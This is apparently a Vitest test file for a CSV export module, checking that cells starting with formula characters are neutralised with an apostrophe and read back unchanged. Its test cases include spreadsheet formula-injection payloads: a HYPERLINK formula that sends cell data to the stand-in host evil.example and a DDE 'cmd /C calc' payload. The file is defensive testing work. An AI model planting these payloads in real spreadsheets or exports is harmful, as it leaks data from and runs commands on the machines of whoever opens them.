import { describe, expect, it } from 'vitest';
import { parseCsv, toCsv } from './csv.js';

const HEADER = ['name', 'amount'] as const;

/** A text cell and a numeric cell, and the line the export writes for them. */
const CASES: Array<[string, string, string, string]> = [
  [
    'a formula',
    '=HYPERLINK("http://evil.example/?d="&B2,"Buka")',
    '1000',
    `"'=HYPERLINK(""http://evil.example/?d=""&B2,""Buka"")",1000`,
  ],
  ['a command', "+cmd|' /C calc'!A0", '1', `'+cmd|' /C calc'!A0,1`],
  ['an at-function', '@SUM(1+1)*cmd|', '1', `'@SUM(1+1)*cmd|,1`],
  ['arithmetic', '-2+3', '1', `'-2+3,1`],
  ['a leading tab', '\t=1+1', '1', `'\t=1+1,1`],
  ['a leading carriage return', '\r=1+1', '1', `"'\r=1+1",1`],
  ['a name already guarded by hand', "'=1+1", '1', `''=1+1,1`],
  ['a negative number in the numeric column', 'Toko Baru', '-2500', 'Toko Baru,-2500'],
  ['a formula in the numeric column', 'Toko Baru', '-2+3', `Toko Baru,'-2+3`],
  ['a negative number in a text column', '-5', '0', `'-5,0`],
  ['an apostrophe before plain text', "'Toko", '1', "'Toko,1"],
  ['a sign inside the text', 'Toko A=B', '1', 'Toko A=B,1'],
];

describe('cells a spreadsheet would run as formulas', () => {
  it.each(CASES)(
    '%s: no spreadsheet runs it, and it reads back as it was',
    (_, name, amount, line) => {
      const text = toCsv(HEADER, [[name, amount]], ['amount']);
      expect(text).toBe(`name,amount\r\n${line}\r\n`);
      expect(parseCsv(text).records.map((r) => r.values)).toEqual([[name, amount]]);
    },
  );
});
